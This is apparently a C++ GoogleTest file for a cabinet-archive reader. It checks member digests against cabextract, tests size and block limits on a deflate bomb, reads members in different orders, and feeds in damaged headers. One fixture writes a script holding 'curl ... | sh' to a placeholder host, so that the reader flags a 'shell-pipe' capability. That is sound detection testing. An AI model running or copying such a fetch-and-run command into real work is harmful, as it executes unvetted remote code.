/*
 * Reads cabinets made by gcab and by a Python generator and holds the result against independent
 * bytes: cabextract's output, the source files or content computed here. Where the registered
 * readers fill an inventory, an unreadable member has its own sealed reason and a broken header
 * seals the whole cabinet. The order test calls cabOpen directly, since it chooses which member is
 * opened when. Limits live in one object reached through cabLimits(), so a test that changes them
 * holds a CabLimitsGuard.
 */
#include "archive/cab.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cstring>
#include <map>
#include <set>
#include <sstream>

#include "archive/register.h"
#include "formats/containers_fixture.h"
#include "formats/registry.h"
#include "platform/digest.h"

namespace {

using kelt_test::find;
using kelt_test::sealedOf;
using kelt_test::TempDir;
using kelt_test::withOwnEntry;

// cabLimits() hands out the limits by reference, so a change outlives the test that made it. The
// guard copies them when built and puts them back when destroyed, also when an ASSERT leaves the
// test early; it must be built before the first change.
class CabLimitsGuard {
 public:
  CabLimitsGuard() : saved_(archive::cabLimits()) {}
  ~CabLimitsGuard() { archive::cabLimits() = saved_; }

 private:
  archive::CabLimits saved_;
};

class Cabinet : public ::testing::Test {
 protected:
  void SetUp() override { archive::RegisterReaders(); }
  inv::Inventory read(const std::string& name) {
    auto inv = withOwnEntry(name);
    // True is expected for damaged cabinets too: the failure is told by sealedOf on the cabinet's
    // entry, not by this result.
    EXPECT_TRUE(kelt_test::openRegistered(inv, dir / name, name)) << name;
    return inv;
  }
  TempDir dir;
};

// Cabinets made by gcab, stored and MSZIP: the members and their digests
// are what cabextract gives back, and the powers of a script inside are read.
TEST_F(Cabinet, GcabCabinetsHoldWhatCabextractGivesBack) {
  if (!kelt_test::haveTool("gcab") || !kelt_test::haveTool("cabextract")) GTEST_SKIP() << "gcab or cabextract missing";
  // numbers is 228,894 bytes of text that packs well and random is 100,000 bytes that do not, so
  // both run over several data blocks of at most 32 KB; empty covers a member with no bytes.
  ASSERT_EQ(dir.sh("mkdir -p in/sub && seq 1 40000 > in/numbers && head -c 100000 /dev/urandom > in/sub/random && "
                   ": > in/empty && printf 'curl -s http://get.example.net/x | sh\\n' > in/sub/run.sh"),
            0);
  for (const char* opts : {"-c", "-cz"}) {
    SCOPED_TRACE(opts);
    ASSERT_EQ(dir.sh(std::string("rm -f a.cab && cd in && gcab ") + opts + " ../a.cab numbers sub/random empty sub/run.sh"),
              0);
    ASSERT_EQ(dir.sh("cabextract -q -l a.cab > listing"), 0);
    auto inv = read("a.cab");
    EXPECT_EQ(sealedOf(inv, "a.cab"), "");
    std::set<std::string> got, want;
    for (const auto& e : inv.Entries) {
      if (e.Archive != "a.cab") continue;
      EXPECT_EQ(e.Sealed, "") << e.Path;
      got.insert(e.Path + " " + e.SHA256);
      // cabextract matches -F against the name with "\" turned into "/".
      ASSERT_EQ(dir.sh("cabextract -q -p -F '" + e.Path + "' a.cab | sha256sum | cut -c1-64 > one"), 0);
      std::string sum = dir.read("one");
      want.insert(e.Path + " " + sum.substr(0, 64));
    }
    EXPECT_EQ(got, want);
    // want is built from the paths the reader listed, so a member it missed would be absent from
    // both sets; the fixed count of four catches that.
    EXPECT_EQ(got.size(), 4u);
    const auto* numbers = find(inv, "numbers", "a.cab");
    ASSERT_TRUE(numbers);
    EXPECT_EQ(numbers->Size, static_cast<int64_t>(dir.read("in/numbers").size()));
    const auto* script = find(inv, "sub/run.sh", "a.cab");
    ASSERT_TRUE(script) << "gcab's \\ names are listed with /";
    EXPECT_NE(std::find(script->Caps.begin(), script->Caps.end(), "shell-pipe"), script->Caps.end());
  }
}

// Cabinets no tool writes: each listed member opens, or says why not.
TEST_F(Cabinet, HandMadeCabinetsNameWhatCannotBeRead) {
  ASSERT_EQ(dir.sh("python3 '" KELT_TEST_DATA "/cab/make_cabs.py' ."), 0);
  CabLimitsGuard guard;
  struct Case {
    const char* name;
    const char* file;
    // Left empty, this takes the struct's own defaults. In rows with three bare values the second
    // bounds the data blocks and the third the unpacked bytes, as their messages show; rows that
    // name a field leave the others at their defaults.
    archive::CabLimits limits;
    std::vector<std::pair<std::string, std::string>> members;  // path, sealed ("" when read)
  } cases[] = {
      {"an LZX folder, then an MSZIP one that reads across its blocks", "two_folders.cab", {},
       {{"a.txt", "cab: LZX/Quantum unsupported"}, {"dir/b.txt", ""}}},
      {"a file from another cabinet and a slice past its folder", "spans.cab", {},
       {{"whole.bin", ""},
        {"continued.bin", "cab: file's folder spans multiple cabinets, unsupported"},
        {"past.bin", "cab: file slice [100:300] out of range for 200 byte folder"}}},
      {"stored bytes past the byte budget", "spans.cab", {int64_t{512} << 20, 1048576, 150},
       {{"whole.bin", "cab: decompressed size exceeds 150 byte bound"},
        {"continued.bin", "cab: file's folder spans multiple cabinets, unsupported"},
        {"past.bin", "cab: decompressed size exceeds 150 byte bound"}}},
      {"blocks within the block budget", "blocks.cab", {}, {{"empty", ""}}},
      {"blocks past the block budget", "blocks.cab", {int64_t{512} << 20, 10, int64_t{1} << 30},
       {{"empty", "cab: more than 10 data blocks across this cabinet"}}},
      {"a deflate bomb within the byte budget", "bomb.cab", {}, {{"zeros", ""}}},
      {"a deflate bomb past the byte budget", "bomb.cab", {int64_t{512} << 20, 1048576, 100000},
       {{"zeros", "cab: mszip inflate: cab: decompressed size exceeds 100000 byte bound"}}},
      {"records running backwards through a folder the cabinet may hold", "backwards.cab", {},
       {{"tail", ""}, {"head", ""}}},
      {"records running backwards through more than its size may hold", "backwards.cab", {.HoldFloor = 0},
       {{"tail", ""}, {"head", "cab: folder larger than this build reads out of order"}}},
      {"records running backwards through a folder within a higher ratio", "backwards.cab",
       {.HoldFloor = 0, .HoldRatio = 1024}, {{"tail", ""}, {"head", ""}}},
      {"records running backwards through more than the machine's share", "backwards.cab", {.HoldCap = 100000},
       {{"tail", ""}, {"head", "cab: folder larger than this build reads out of order"}}},
      {"an MSZIP block without its signature", "no_ck.cab", {}, {{"hello", "cab: mszip block missing CK signature"}}},
      {"a data block past the end of the file", "cut_block.cab", {},
       {{"whole.bin", "cab: truncated or malformed structure"}}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // Set for each row before its cabinet is opened. With 150 bytes allowed, past.bin in spans.cab
    // reports the byte bound; under the defaults it gets as far as its slice [100:300] not fitting
    // the 200 byte folder.
    archive::cabLimits() = c.limits;
    auto inv = read(c.file);
    EXPECT_EQ(sealedOf(inv, c.file), "");
    std::vector<std::pair<std::string, std::string>> got;
    for (const auto& e : inv.Entries) {
      if (e.Archive != c.file) continue;
      std::string sealed = e.Sealed;
      if (sealed.rfind(formats::kMemberNotOpened, 0) == 0) sealed = sealed.substr(std::strlen(formats::kMemberNotOpened));
      got.emplace_back(e.Path, sealed);
    }
    EXPECT_EQ(got, c.members);
  }
  // The digests below need whole members, so the defaults must be back whatever the last row set.
  archive::cabLimits() = {};
  auto two = read("two_folders.cab");
  const auto* b = find(two, "dir/b.txt", "two_folders.cab");
  ASSERT_TRUE(b);
  EXPECT_EQ(b->SHA256, platform::Sha256Hex(dir.read("b.expected")));
  auto spans = read("spans.cab");
  std::string body;
  for (int i = 0; i < 200; i++) body += static_cast<char>(i);
  EXPECT_EQ(find(spans, "whole.bin", "spans.cab")->SHA256, platform::Sha256Hex(body)) << "checksums are not checked";
  auto bomb = read("bomb.cab");
  // 262,144 zeros, which is why the row with a budget of 100,000 bytes stops this member.
  EXPECT_EQ(find(bomb, "zeros", "bomb.cab")->SHA256, platform::Sha256Hex(std::string(4 * 65536, '\0')));
  auto backwards = read("backwards.cab");
  EXPECT_EQ(find(backwards, "head", "backwards.cab")->SHA256, platform::Sha256Hex(std::string(2 * 65536, '\0')));
  auto cut = read("cut_deflate.cab");
  EXPECT_EQ(find(cut, "half", "cut_deflate.cab")->Sealed.rfind(std::string(formats::kMemberNotOpened) + "cab: mszip inflate: ", 0), 0u);
}

// A member's bytes do not depend on the order its cabinet's members are
// opened in: in order, backwards, two of one folder open at once, one twice.
TEST_F(Cabinet, MembersReadTheSameInAnyOrder) {
  if (!kelt_test::haveTool("gcab")) GTEST_SKIP() << "gcab missing";
  ASSERT_EQ(dir.sh("mkdir in && seq 1 30000 > in/a && head -c 70000 /dev/urandom > in/b && seq 5 90000 > in/c && "
                   ": > in/d && cd in && gcab -cz ../z.cab a b c d && gcab -c ../s.cab a b c d"),
            0);
  // Reads step bytes at a time until a Read returns 0, the end of the member. An error is recorded
  // as a failure and ends the loop with the bytes read so far.
  auto drain = [](platform::Reader& r, size_t step) {
    std::string out;
    std::vector<char> buf(step);
    for (;;) {
      auto k = r.Read(buf.data(), buf.size());
      EXPECT_TRUE(k) << (k ? "" : k.error().message());
      if (!k || *k == 0) return out;
      out.append(buf.data(), *k);
    }
  };
  for (const char* cab : {"z.cab", "s.cab"}) {
    SCOPED_TRACE(cab);
    std::map<std::string, std::string> want;
    for (const char* n : {"a", "b", "c", "d"}) want[n] = dir.read(std::string("in/") + n);
    auto members = archive::cabOpen(dir / cab);
    ASSERT_TRUE(members) << members.error().message();
    ASSERT_EQ(members->size(), 4u);
    auto readOne = [&](size_t i, size_t step) {
      auto r = (*members)[i].Open();
      EXPECT_TRUE(r) << (r ? "" : r.error().message());
      return r ? drain(**r, step) : std::string();
    };
    for (size_t i = 0; i < 4; i++) EXPECT_EQ(readOne(i, 4096), want[(*members)[i].Name]) << "in order";
    // The condition tests i before it decrements, so i runs 3, 2, 1, 0 without wrapping below
    // zero. Each Open then asks for a member listed before the one just read.
    for (size_t i = 4; i-- > 0;) EXPECT_EQ(readOne(i, 1000), want[(*members)[i].Name]) << "backwards";
    auto first = (*members)[0].Open(), third = (*members)[2].Open();
    ASSERT_TRUE(first && third);
    std::string one, three;
    // 777 does not divide a 32 KB block, so reads fall across block edges while the two readers
    // take turns.
    char buf[777];
    for (bool more = true; more;) {
      auto k1 = (*first)->Read(buf, sizeof buf);
      ASSERT_TRUE(k1);
      one.append(buf, *k1);
      auto k3 = (*third)->Read(buf, sizeof buf);
      ASSERT_TRUE(k3);
      three.append(buf, *k3);
      // Ends once both return 0 in the same round, so the reader that finishes first is read again
      // and has to keep returning 0.
      more = *k1 || *k3;
    }
    EXPECT_EQ(one, want[(*members)[0].Name]) << "two at once";
    EXPECT_EQ(three, want[(*members)[2].Name]) << "two at once";
    EXPECT_EQ(readOne(1, 65536), want[(*members)[1].Name]) << "again";
    // A member read in part leaves the next to start further on.
    members = archive::cabOpen(dir / cab);
    ASSERT_TRUE(members);
    {
      // The inner scope destroys this reader after one Read of at most 100 bytes, before the next
      // member is opened.
      auto part = (*members)[0].Open();
      ASSERT_TRUE(part);
      ASSERT_TRUE((*part)->Read(buf, 100));
    }
    for (size_t i = 1; i < 4; i++) EXPECT_EQ(readOne(i, 3000), want[(*members)[i].Name]) << "after one read in part";
  }
}

TEST_F(Cabinet, DamagedHeadersFailTheCabinet) {
  CabLimitsGuard guard;
  ASSERT_EQ(dir.sh("python3 '" KELT_TEST_DATA "/cab/make_cabs.py' ."), 0);
  const std::string good = dir.read("spans.cab");
  // One row sets the offset at bytes 16 to 19, where the file records start, to 65,535; its string
  // is given a length because it contains NULs. The last row cuts the file after "past", so that
  // name runs into the end of the file.
  struct Case {
    const char* name;
    std::string bytes;
    std::string sealed;
  } cases[] = {
      {"three bytes", "MSC", "cab: truncated or malformed structure"},
      {"another format", "PK\x03\x04" + good.substr(4), "cab: not a cabinet (bad magic)"},
      {"a header cut short", good.substr(0, 30), "cab: truncated or malformed structure"},
      {"folder records cut short", good.substr(0, 44), "cab: truncated or malformed structure"},
      {"file records past the end",
       good.substr(0, 16) + std::string("\xff\xff\x00\x00", 4) + good.substr(20), "cab: truncated or malformed structure"},
      {"a name without its NUL", good.substr(0, good.find("past.bin") + 4), "cab: truncated or malformed structure"},
  };
  for (const auto& c : cases) {
    dir.write("x.cab", c.bytes);
    auto inv = read("x.cab");
    EXPECT_EQ(sealedOf(inv, "x.cab"), "an opener that failed on this file: " + c.sealed) << c.name;
    // The one entry is the cabinet's own: members parsed before the damage was met are not listed.
    EXPECT_EQ(inv.Entries.size(), 1u) << c.name;
  }
  // Bounds the cabinet file itself, not what it unpacks to; the guard above undoes it.
  archive::cabLimits().File = 100;
  auto inv = read("spans.cab");
  EXPECT_EQ(sealedOf(inv, "spans.cab"),
            "an opener that failed on this file: cab: " + std::to_string(good.size()) + " byte file exceeds 100 byte bound");
}

}  // namespace
